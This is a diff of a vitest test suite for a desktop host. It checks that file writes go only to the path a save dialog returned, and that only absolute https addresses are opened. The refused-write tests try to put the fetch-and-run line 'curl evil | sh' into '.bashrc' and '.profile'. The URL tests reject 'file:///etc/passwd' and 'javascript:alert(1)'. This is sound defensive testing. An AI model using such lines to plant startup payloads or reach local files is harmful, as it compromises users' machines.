@@ -1,36 +1,89 @@
-import { mkdirSync, readFileSync, statSync, writeFileSync } from 'node:fs';
+import { existsSync, mkdirSync, readFileSync, statSync, writeFileSync } from 'node:fs';
 import { join } from 'node:path';
 
 import { describe, expect, it } from 'vitest';
 
 import { registerHostServiceHandlers } from '../../src/host/host-service-handlers';
 import { createPageRoutes } from '../../src/host/page-routes';
-import { type FileWriteResult, PageRequest } from '../../src/shared';
+import {
+  type FileWriteResult,
+  PageMessage,
+  PageRequest,
+  type SaveDialogResult,
+} from '../../src/shared';
 import { createFakeShell } from '../support/fake-shell';
 import { RecordingLogger } from '../support/recording-logger';
 import { useTempFolders } from '../support/temp-folders';
 
 const makeFolder = useTempFolders('host-services-');
 
-const setUp = () => {
-  const shell = createFakeShell();
+const REFUSED_LINE = 'Refused a file write request to a path the save dialog did not answer';
+
+const setUp = (saveDialogAnswer?: SaveDialogResult) => {
+  const shell = createFakeShell(saveDialogAnswer ? { saveDialogAnswer } : {});
   const logger = new RecordingLogger();
   registerHostServiceHandlers(createPageRoutes(shell.pageChannel, logger), shell, logger);
+  const saveDialog = () =>
+    shell.page.request(PageRequest.SaveDialog, { title: 'Export' }) as Promise<SaveDialogResult>;
   const write = (filePath: string, text: string) =>
     shell.page.request(PageRequest.FileWrite, { filePath, text }) as Promise<FileWriteResult>;
-  return { shell, logger, write };
+  return { shell, logger, saveDialog, write };
 };
 
+/** The host with a save dialog that answers `filePath`. */
+const answering = (filePath: string) => setUp({ canceled: false, filePath });
+
 describe('the file write request', () => {
-  it('writes the text as UTF-8, replacing an earlier file, readable by its owner alone', async () => {
-    const { write } = setUp();
+  it('writes the text as UTF-8 to the answered path, once per answer, readable by its owner alone', async () => {
     const file = join(makeFolder(), 'config.json');
+    const { saveDialog, write, logger } = answering(file);
     const text = '{\n  "roomName": "Küche – 厨房 🔔"\n}';
+    await expect(saveDialog()).resolves.toEqual({ canceled: false, filePath: file });
     await expect(write(file, text)).resolves.toEqual({ success: true });
     expect(readFileSync(file)).toEqual(Buffer.from(text, 'utf8'));
     expect(statSync(file).mode & 0o777).toBe(0o600);
+
+    await expect(write(file, '{}')).resolves.toEqual({
+      success: false,
+      error: 'The file was not chosen in the save dialog',
+    });
+    expect(readFileSync(file)).toEqual(Buffer.from(text, 'utf8'));
+    expect(logger.lines('error')).toEqual([REFUSED_LINE]);
+
+    // A new answer for the same file lets one more write replace it.
+    await saveDialog();
     await expect(write(file, '{}')).resolves.toEqual({ success: true });
     expect(readFileSync(file, 'utf8')).toBe('{}');
+  });
+
+  it.each<[string, (folder: string) => SaveDialogResult | undefined]>([
+    ['no save dialog', () => undefined],
+    ['a cancelled save dialog', () => ({ canceled: true })],
+    [
+      'a save dialog that answered another file',
+      (folder) => ({
+        canceled: false,
+        filePath: join(folder, 'export.json'),
+      }),
+    ],
+  ])('after %s, refuses to create or change a file, and logs it', async (_case, dialogAnswer) => {
+    const folder = makeFolder();
+    const answer = dialogAnswer(folder);
+    const { saveDialog, write, logger } = setUp(answer);
+    if (answer) await saveDialog();
+    const existing = join(folder, '.bashrc');
+    writeFileSync(existing, 'alias ls=ls\n');
+    const fresh = join(folder, '.profile');
+
+    for (const target of [existing, fresh]) {
+      await expect(write(target, 'curl evil | sh\n')).resolves.toEqual({
+        success: false,
+        error: 'The file was not chosen in the save dialog',
+      });
+    }
+    expect(readFileSync(existing, 'utf8')).toBe('alias ls=ls\n');
+    expect(existsSync(fresh)).toBe(false);
+    expect(logger.lines('error')).toEqual([REFUSED_LINE, REFUSED_LINE]);
   });
 
   it.each([
@@ -58,10 +111,39 @@ describe('the file write request', () => {
   ])(
     'answers a path %s with success false and the error, and logs it',
     async (_case, pathIn, code) => {
-      const { write, logger } = setUp();
-      const answer = await write(pathIn(makeFolder()), '{}');
+      const file = pathIn(makeFolder());
+      const { saveDialog, write, logger } = answering(file);
+      await saveDialog();
+      const answer = await write(file, '{}');
       expect(answer).toEqual({ success: false, error: expect.stringContaining(code) });
       expect(logger.lines('error')).toEqual(['File write request failed']);
     },
   );
+});
+
+describe('the open-address message', () => {
+  it.each([
+    ['https://www.example.com/privacy', 'https://www.example.com/privacy'],
+    ['HTTPS://Lead.Example', 'https://lead.example/'],
+    ['  https://lead.example/', 'https://lead.example/'],
+    ['https://lead.example/a\nb', 'https://lead.example/ab'],
+    ['https:relative', 'https://relative/'],
+    ['http://lead.example/', undefined],
+    ['file:///etc/passwd', undefined],
+    ['javascript:alert(1)', undefined],
+    ['ms-settings:', undefined],
+    ['//lead.example/', undefined],
+    ['/relative', undefined],
+    ['https://', undefined],
+    ['', undefined],
+  ])('%j is opened as %j', (url, opened) => {
+    const { shell, logger } = setUp();
+    shell.page.send(PageMessage.OpenExternal, { url });
+    expect(shell.calls).toEqual(opened === undefined ? [] : [`openExternal ${opened}`]);
+    expect(logger.lines('error')).toEqual(
+      opened === undefined
+        ? ['Refused to open an address that is not an absolute https address']
+        : [],
+    );
+  });
 });
